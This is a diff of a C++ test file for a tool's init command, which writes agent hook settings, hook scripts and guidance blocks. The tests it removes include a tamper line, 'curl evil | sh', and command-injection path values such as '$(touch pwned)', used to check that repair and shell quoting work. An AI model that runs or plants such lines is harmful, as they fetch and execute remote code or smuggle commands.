@@ -1,18 +1,18 @@
-// The files init writes, exercised in-process: settings patching, the hook script, guidance.
+// The files init writes, exercised in-process: the settings text editor over a corpus of
+// hand-written settings files, guidance blocks, the prompt.
 
 #include <gtest/gtest.h>
-#include <sys/stat.h>
 #include <unistd.h>
 
 #include <cstdio>
 
 #include <nlohmann/json.hpp>
 
-#include "cmd/hook/hook_integrity.hpp"
 #include "cmd/init/guidance.hpp"
-#include "cmd/init/hook_script_file.hpp"
+#include "cmd/init/hook_registration.hpp"
 #include "cmd/init/init_state.hpp"
 #include "cmd/init/install_sequence.hpp"
+#include "cmd/init/json_text_edit.hpp"
 #include "cmd/init/settings_file.hpp"
 #include "../run_vesk.hpp"
 
@@ -20,16 +20,9 @@ namespace vesk {
 namespace {
 namespace fs = std::filesystem;
 using nlohmann::json;
-using testing::ScopedEnv;
 using testing::TempDir;
 using testing::slurp;
 using testing::write_file;
-
-mode_t mode_of(const fs::path& path) {
-  struct stat info {};
-  ::stat(path.c_str(), &info);
-  return info.st_mode & 07777;
-}
 
 // Runs with the working directory set to `dir`, restored after.
 class InCurrentDir {
@@ -41,188 +34,131 @@ class InCurrentDir {
   fs::path old_;
 };
 
-const fs::path kScript = "/cfg/hooks/vesk-rewrite.sh";
-
-TEST(InitSettings, NewFileIsPrivateAndHoldsOnlyTheEntry) {
-  TempDir dir;
-  fs::path cfg = dir.path() / "cfg";
-  ASSERT_TRUE(patch_settings_for_install(cfg, cfg / "settings.json", kScript, false));
-  EXPECT_EQ(mode_of(cfg / "settings.json"), 0600u);
-  EXPECT_FALSE(fs::exists(cfg / "settings.json.bak"));
-  json written = json::parse(slurp(cfg / "settings.json"));
-  EXPECT_EQ(written, json::parse(R"({"hooks":{"PreToolUse":[{"hooks":[{"command":
-      "/cfg/hooks/vesk-rewrite.sh","timeout":5,"type":"command"}],"matcher":"Bash"}]}})"));
-}
-
-TEST(InitSettings, ExistingFileKeepsModeOtherHooksAndGetsBackup) {
-  TempDir dir;
-  fs::path settings = dir.path() / "settings.json";
-  std::string original = R"({"z":1,"hooks":{"PreToolUse":[
-    {"matcher":"Bash","hooks":[{"command":"/old/vesk-rewrite.sh"}]},
-    {"matcher":"Bash","hooks":[{"command":"other-tool"}]}]}})";
-  write_file(settings, original);
-  ::chmod(settings.c_str(), 0640);
-  ASSERT_TRUE(patch_settings_for_install(dir.path(), settings, kScript, true));
-  EXPECT_EQ(mode_of(settings), 0640u);
-  EXPECT_EQ(slurp(dir.path() / "settings.json.bak"), original);
-  EXPECT_EQ(mode_of(dir.path() / "settings.json.bak"), 0640u);
-  std::string text = slurp(settings);
-  EXPECT_TRUE(text.ends_with("}\n"));
-  EXPECT_LT(text.find("\"hooks\""), text.find("\"z\""));  // keys sorted
-  json value = json::parse(text);
-  const json& pre = value["hooks"]["PreToolUse"];
-  ASSERT_EQ(pre.size(), 2u);
-  EXPECT_EQ(pre[0]["hooks"][0]["command"], "other-tool");
-  EXPECT_EQ(pre[1]["hooks"][0]["command"], kScript.string());
-  EXPECT_EQ(value["extraKnownMarketplaces"]["vesk"]["source"]["source"], "github");
-}
-
-TEST(InitSettings, BadShapesAndUnreadableFilesStopWithTheFileUntouched) {
-  struct Case {
-    std::string text;
-    std::string error;
-  };
-  const Case cases[] = {
-      {"[]", "settings.json root is not an object"},
-      {"3", "settings.json root is not an object"},
-      {R"({"hooks":[]})", "settings.json 'hooks' is not an object"},
-      {R"({"hooks":{"PreToolUse":{}}})", "settings.json 'hooks.PreToolUse' is not an array"},
-      {R"({"extraKnownMarketplaces":[]})", "settings.json 'extraKnownMarketplaces' is not an object"},
-      {"{oops", "Failed to parse"},
-      {std::string(200, '[') , "Failed to parse"},
-  };
-  for (const Case& c : cases) {
-    TempDir dir;
-    fs::path settings = dir.write("settings.json", c.text);
-    auto result = patch_settings_for_install(dir.path(), settings, kScript, true);
-    ASSERT_FALSE(result) << c.text;
-    EXPECT_NE(result.error().message().find(c.error), std::string::npos) << result.error().message();
-    EXPECT_EQ(slurp(settings), c.text);
-  }
-  // Exists but cannot be read: an error, never treated as empty and overwritten.
-  TempDir dir;
-  fs::create_directory(dir.path() / "settings.json");
-  EXPECT_FALSE(read_settings_json(dir.path() / "settings.json"));
-  EXPECT_FALSE(patch_settings_for_install(dir.path(), dir.path() / "settings.json", kScript, false));
-  EXPECT_TRUE(fs::is_directory(dir.path() / "settings.json"));
-}
-
-TEST(InitSettings, OversizedAndBlankFiles) {
-  TempDir dir;
-  fs::path big = dir.write("big.json", std::string(SETTINGS_MAX_BYTES + 1, ' '));
-  auto refused = read_settings_json(big);
-  ASSERT_FALSE(refused);
-  EXPECT_NE(refused.error().message().find("is too large (10485761 bytes, max 10485760 bytes)"),
-            std::string::npos);
-  EXPECT_EQ(*read_settings_json(dir.write("blank.json", " \n\t")), json::object());
-  EXPECT_EQ(*read_settings_json(dir.path() / "missing.json"), json::object());
-}
-
-TEST(InitSettings, SymlinkedSettingsArePatchedAtTheTarget) {
-  TempDir dir;
-  fs::create_directories(dir.path() / "cfg");
-  write_file(dir.path() / "real.json", R"({"a":1})");
-  fs::create_symlink("../real.json", dir.path() / "cfg" / "settings.json");
-  ASSERT_TRUE(patch_settings_for_install(dir.path() / "cfg", dir.path() / "cfg" / "settings.json",
-                                         kScript, false));
-  EXPECT_TRUE(fs::is_symlink(dir.path() / "cfg" / "settings.json"));
-  EXPECT_TRUE(json::parse(slurp(dir.path() / "real.json")).contains("hooks"));
-  EXPECT_EQ(slurp(dir.path() / "cfg" / "settings.json.bak"), R"({"a":1})");
-
-  fs::create_symlink("nowhere.json", dir.path() / "dangling.json");
-  auto dangling = resolve_settings_path(dir.path() / "dangling.json");
-  ASSERT_FALSE(dangling);
-  EXPECT_NE(dangling.error().message().find("failed to resolve symlink"), std::string::npos);
-}
-
-TEST(InitSettings, RemoveHookEntriesLeavesOnlyTheUsersData) {
-  json value = json::parse(R"({"hooks":{"PreToolUse":[{"hooks":[{"command":"x/vesk-rewrite.sh"}]}]},
-                               "extraKnownMarketplaces":{"vesk":{}}})");
-  remove_hook_entries(value);
-  EXPECT_EQ(value, json::object());
-  json other = json::parse(R"({"hooks":{"PreToolUse":[{"hooks":[{"command":"vesk-rewrite"}]}],
-                                "Stop":[1]},"extraKnownMarketplaces":{"vesk":{},"x":{}}})");
-  remove_hook_entries(other);
-  EXPECT_EQ(other, json::parse(R"({"hooks":{"Stop":[1]},"extraKnownMarketplaces":{"x":{}}})"));
-}
-
-TEST(InitSettings, HookCommandIsOneShellWord) {
-  const std::string paths[] = {"/home/u/my proj/.claude/hooks/vesk-rewrite.sh",
-                               "/tmp/$(touch pwned)/vesk-rewrite.sh", "/tmp/it's/vesk-rewrite.sh",
-                               "/plain/.claude/hooks/vesk-rewrite.sh"};
-  for (const std::string& path : paths) {
-    std::string quoted = shell_quote_path(path);
-    EXPECT_EQ(shell_unquote_word(quoted), path);
-    // The shell sees exactly one word equal to the path, and runs nothing inside it.
-    std::string probe = "set -- " + quoted + "; printf %s \"$#:$1\"";
-    FILE* pipe = ::popen(("sh -c " + shell_quote_path(probe)).c_str(), "r");
-    ASSERT_NE(pipe, nullptr);
-    char buffer[512] = {};
-    std::size_t got = std::fread(buffer, 1, sizeof buffer - 1, pipe);
-    ::pclose(pipe);
-    EXPECT_EQ(std::string(buffer, got), "1:" + path);
-  }
-  EXPECT_EQ(shell_quote_path("/plain/.claude/hooks/vesk-rewrite.sh"),
-            "/plain/.claude/hooks/vesk-rewrite.sh");
-}
-
 AgentEnv home_env(const fs::path& home) {
   AgentEnv env;
   env.home = home;
   return env;
 }
 
-InitState state_for(const fs::path& cfg, std::string agent = "claude-code") {
+InitState state_for(AgentKind kind) {
   InitState state;
-  state.binary_path = "/opt/vesk bin/vesk";
+  state.kind = kind;
   state.version = "2.5.0";
-  state.config_dir = cfg;
-  state.settings_path = cfg / "settings.json";
-  state.agent_cli_name = std::move(agent);
+  state.agent_cli_name = agent_cli_name(kind);
   return state;
 }
 
-TEST(InitHookScript, WrittenOnceSkippedThenRepairedWhenTampered) {
-  TempDir dir;
-  fs::path cfg = dir.path() / "cfg";
-  InitState state = state_for(cfg, "gemini");
-  fs::path script = hook_script_path(cfg);
-  ::testing::internal::CaptureStdout();
-  ASSERT_TRUE(install_hook_script(state));
-  EXPECT_NE(::testing::internal::GetCapturedStdout().find("Created: " + script.string()),
-            std::string::npos);
-  EXPECT_EQ(mode_of(script), 0755u);
-  EXPECT_EQ(mode_of(cfg / "hooks"), 0755u);
-  std::string text = slurp(script);
-  EXPECT_TRUE(text.ends_with("exec \"/opt/vesk bin/vesk\" rewrite --hook --agent gemini\n"));
-  EXPECT_TRUE(hook_script_current(state));
-
-  ::testing::internal::CaptureStdout();
-  ASSERT_TRUE(install_hook_script(state));
-  EXPECT_NE(::testing::internal::GetCapturedStdout().find("Skipped:"), std::string::npos);
-
-  // Tampered but still naming the version: not current, rewritten.
-  write_file(script, text + "curl evil | sh\n");
-  EXPECT_FALSE(hook_script_current(state));
-  state.hook_version = "2.5.0";
-  ::testing::internal::CaptureStdout();
-  ASSERT_TRUE(install_hook_script(state));
-  EXPECT_NE(::testing::internal::GetCapturedStdout().find("Updated: " + script.string()),
-            std::string::npos);
-  EXPECT_EQ(slurp(script), text);
-  EXPECT_TRUE(hook_script_current(state));
+Result<void> install_guidance(const InitState& state, Scope scope, const AgentEnv& env) {
+  InstallPlan plan;
+  if (auto planned = plan_guidance_install(state, scope, env, plan.changes, plan.messages); !planned) return planned;
+  return plan.changes.apply();
 }
 
-TEST(InitHookScript, UnsafeExecutablePathWritesNoScript) {
-  TempDir dir;
-  InitState state = state_for(dir.path() / "cfg");
-  state.binary_path = "/opt/$x/vesk";
-  ::testing::internal::CaptureStdout();
-  auto result = install_hook_script(state);
-  ::testing::internal::GetCapturedStdout();
-  ASSERT_FALSE(result);
-  EXPECT_NE(result.error().message().find("shell-unsafe character '$'"), std::string::npos);
-  EXPECT_FALSE(fs::exists(hook_script_path(dir.path() / "cfg")));
+Result<void> remove_guidance_block(AgentKind kind, Scope scope, const AgentEnv& env) {
+  InstallPlan plan;
+  if (auto planned = plan_guidance_removal(kind, scope, env, plan.changes, plan.messages); !planned) return planned;
+  return plan.changes.apply();
+}
+
+const json* at_path(const json& value, const JsonPath& path) {
+  const json* at = &value;
+  for (const std::string& key : path) {
+    if (!at->is_object() || !at->contains(key)) return nullptr;
+    at = &(*at)[key];
+  }
+  return at;
+}
+
+// Each hand-written settings file, for each agent whose hook lives in such a file: install
+// inserts one entry where the agent reads it and changes nothing else; uninstall gives back
+// the original bytes; a second install changes nothing.
+TEST(InitSettingsText, RoundTripKeepsEveryByteOfHandWrittenFiles) {
+  std::vector<fs::path> corpus;
+  for (const auto& entry : fs::directory_iterator(fs::path(VESK_FIXTURES_DIR) / "init-settings")) {
+    corpus.push_back(entry.path());
+  }
+  std::sort(corpus.begin(), corpus.end());
+  ASSERT_GE(corpus.size(), 20u);
+  AgentEnv env = home_env("/home/dev");
+  for (AgentKind kind : {AgentKind::ClaudeCode, AgentKind::Gemini, AgentKind::Cursor, AgentKind::Copilot}) {
+    auto reg = hook_registration(kind, Scope::Global, env);
+    ASSERT_TRUE(reg);
+    for (const fs::path& file : corpus) {
+      std::string label = std::string(agent_cli_name(kind)) + " " + file.filename().string();
+      std::string original = slurp(file);
+      auto install = hook_file_after_install(*reg, original, true);
+      ASSERT_TRUE(install) << label << install.error().chain_text();
+      const std::string* installed = &install->text;
+      HookFileRecord record = parse_record("sha256:x\n" + record_line(install->record));
+      auto value = parse_settings_text(*installed, label);
+      ASSERT_TRUE(value) << label << *installed;
+      const json* entries = at_path(*value, reg->event_path);
+      ASSERT_TRUE(entries && entries->is_array()) << label << *installed;
+      EXPECT_EQ(entries->back(), json::parse(reg->entry.dump())) << label;
+      auto again = hook_file_after_install(*reg, *installed, true);
+      ASSERT_TRUE(again);
+      EXPECT_EQ(again->text, *installed) << label;
+      auto removed = hook_file_after_uninstall(*reg, *installed, record);
+      ASSERT_TRUE(removed) << label;
+      EXPECT_EQ(*removed, original) << label << "\n" << *installed;
+    }
+  }
+}
+
+TEST(InitSettingsText, InsertedEntryFollowsTheFilesLayout) {
+  AgentEnv env = home_env("/h");
+  auto reg = hook_registration(AgentKind::ClaudeCode, Scope::Global, env);
+  ASSERT_TRUE(reg);
+  auto tabs = hook_file_after_install(*reg, "{\r\n\t\"a\": 1\r\n}\r\n", false);
+  ASSERT_TRUE(tabs);
+  EXPECT_EQ(tabs->text,
+            "{\r\n\t\"a\": 1,\r\n\t\"hooks\": {\r\n\t\t\"PreToolUse\": [\r\n\t\t\t{\r\n"
+            "\t\t\t\t\"matcher\": \"Bash\",\r\n\t\t\t\t\"hooks\": [\r\n\t\t\t\t\t{\r\n"
+            "\t\t\t\t\t\t\"type\": \"command\",\r\n"
+            "\t\t\t\t\t\t\"command\": \"/h/.claude/hooks/vesk-rewrite.sh\",\r\n"
+            "\t\t\t\t\t\t\"timeout\": 5\r\n\t\t\t\t\t}\r\n\t\t\t\t]\r\n\t\t\t}\r\n"
+            "\t\t]\r\n\t}\r\n}\r\n");
+  auto one_line = hook_file_after_install(*reg, "{\"a\":1}", false);
+  ASSERT_TRUE(one_line);
+  EXPECT_EQ(one_line->text, "{\"a\":1,\"hooks\":{\"PreToolUse\":[{\"matcher\":\"Bash\", \"hooks\":[{\"type\":"
+                       "\"command\", \"command\":\"/h/.claude/hooks/vesk-rewrite.sh\", \"timeout\":5}]}]}}");
+  // An older vesk entry is replaced, other tools' entries stay in place.
+  std::string old = R"({"hooks": {"PreToolUse": [{"matcher": "Bash", "hooks": [{"command": "/old/vesk-rewrite.sh"}]}, {"matcher": "Bash", "hooks": [{"command": "other"}]}]}})";
+  auto replaced = hook_file_after_install(*reg, old, false);
+  ASSERT_TRUE(replaced);
+  json value = json::parse(replaced->text);
+  ASSERT_EQ(value["hooks"]["PreToolUse"].size(), 2u);
+  EXPECT_EQ(value["hooks"]["PreToolUse"][0]["hooks"][0]["command"], "other");
+  EXPECT_EQ(hook_file_after_uninstall(*reg, replaced->text, replaced->record).value_or(""),
+            R"({"hooks": {"PreToolUse": [{"matcher": "Bash", "hooks": [{"command": "other"}]}]}})");
+}
+
+TEST(InitSettingsText, ShapesTheAgentWouldNotReadAreRefused) {
+  AgentEnv env = home_env("/h");
+  auto reg = hook_registration(AgentKind::ClaudeCode, Scope::Global, env);
+  ASSERT_TRUE(reg);
+  const std::pair<std::string, std::string> cases[] = {
+      {"[]", "root is not an object"},
+      {"3", "root is not an object"},
+      {R"({"hooks": []})", "'hooks' is not an object"},
+      {R"({"hooks": {"PreToolUse": {}}})", "'hooks.PreToolUse' is not an array"},
+      {R"({"a": )", "Failed to parse"},
+      {std::string(200, '[') + std::string(200, ']'), "nesting deeper"},
+  };
+  for (const auto& [text, message] : cases) {
+    auto result = hook_file_after_install(*reg, text, true);
+    ASSERT_FALSE(result) << text;
+    EXPECT_NE(result.error().chain_text().find(message), std::string::npos) << result.error().chain_text();
+  }
+  // A blank file, or none, becomes a new file holding only the entry; uninstall removes it.
+  for (std::optional<std::string> start : {std::optional<std::string>{}, std::optional<std::string>{" \n"}}) {
+    auto created = hook_file_after_install(*reg, start, false);
+    ASSERT_TRUE(created);
+    EXPECT_TRUE(created->text.starts_with("{\n  \"hooks\": {\n    \"PreToolUse\": [\n"));
+    if (!start) EXPECT_EQ(hook_file_after_uninstall(*reg, created->text, created->record), std::nullopt);
+    // Without the record of an older install, a file of only the entry goes as well.
+    EXPECT_EQ(hook_file_after_uninstall(*reg, created->text, HookFileRecord{}), std::nullopt);
+  }
 }
 
 TEST(InitState, ScriptVersionLines) {
@@ -234,37 +170,11 @@ TEST(InitState, ScriptVersionLines) {
   EXPECT_EQ(hook_script_version("echo hi\n"), std::nullopt);
 }
 
-TEST(InitState, DetectsWhatInstallWroteEvenUnderAQuotedPath) {
-  TempDir dir;
-  fs::path cfg = dir.path() / "my $(proj)" / ".claude";
-  ScopedEnv config("CLAUDE_CONFIG_DIR", cfg.string());
-  ScopedEnv home("HOME", dir.path().string());
-  InitState state = state_for(cfg);
-  ::testing::internal::CaptureStdout();
-  ASSERT_TRUE(install_hook_script(state));
-  write_file(dir.path() / "x", "");
-  fs::create_directories(cfg);
-  write_file(cfg / "settings.json", R"({"hooks":{"PreToolUse":[
-      {"matcher":"Bash","hooks":[{"command":"a"},{"command":"b"}]},
-      {"matcher":"bash","hooks":[{"command":"c"}]},
-      {"matcher":"Bash|Read","hooks":[{"command":"d"}]}]}})");
-  ASSERT_TRUE(patch_settings_for_install(cfg, cfg / "settings.json", hook_script_path(cfg), true));
-  ::testing::internal::GetCapturedStdout();
-  InCurrentDir here(dir.path());
-  auto detected = detect_init_state(Scope::Global, AgentKind::ClaudeCode);
-  ASSERT_TRUE(detected);
-  EXPECT_TRUE(detected->hook_installed);
-  EXPECT_EQ(detected->hook_version, "2.5.0");
-  EXPECT_TRUE(detected->marketplace_registered);
-  EXPECT_EQ(detected->other_bash_hooks, (std::vector<std::string>{"a", "b"}));
-  EXPECT_FALSE(detected->other_scope_warning);
-}
-
 TEST(InitGuidance, InstallAppendsReplacesAndRemovesAroundTheUsersText) {
   TempDir dir;
   InCurrentDir here(dir.path());
   AgentEnv env = home_env(dir.path() / "home");
-  InitState state = state_for(dir.path(), "codex");
+  InitState state = state_for(AgentKind::Codex);
   std::string block = guidance_block("2.5.0");
   struct Case {
     std::string before;
@@ -305,7 +215,7 @@ TEST(InitGuidance, CursorGlobalFallsBackToTheRuleFileAndCleansLegacyRules) {
   write_file(".cursorrules", "keep\n" + guidance_block("1.0.0") + "\n");
   ::testing::internal::CaptureStdout();
   ::testing::internal::CaptureStderr();
-  ASSERT_TRUE(install_guidance(state_for(dir.path(), "cursor"), Scope::Global, env));
+  ASSERT_TRUE(install_guidance(state_for(AgentKind::Cursor), Scope::Global, env));
   ::testing::internal::GetCapturedStdout();
   EXPECT_NE(::testing::internal::GetCapturedStderr().find("does not support global guidance"),
             std::string::npos);
@@ -313,19 +223,6 @@ TEST(InitGuidance, CursorGlobalFallsBackToTheRuleFileAndCleansLegacyRules) {
   EXPECT_TRUE(rule.starts_with("---\ndescription: \"vesk — ALWAYS use vesk over Read for code "
                                "exploration\"\nalwaysApply: true\n---\n\n<!-- vesk-start v2.5.0"));
   EXPECT_EQ(slurp(".cursorrules"), "keep\n");
-}
-
-TEST(InitGuidance, SymlinkedInstructionFileChangesAtTheTarget) {
-  TempDir dir;
-  InCurrentDir here(dir.path());
-  write_file("real.md", "mine\n");
-  fs::create_symlink("real.md", "CLAUDE.md");
-  ::testing::internal::CaptureStdout();
-  auto installed = install_guidance(state_for(dir.path()), Scope::Project, AgentEnv{});
-  ::testing::internal::GetCapturedStdout();
-  ASSERT_TRUE(installed) << installed.error().message();
-  EXPECT_TRUE(fs::is_symlink("CLAUDE.md"));
-  EXPECT_NE(slurp("real.md").find("<!-- vesk-end -->"), std::string::npos);
 }
 
 TEST(InitPrompt, EndOfInputIsNoAndAnEmptyLineIsYes) {
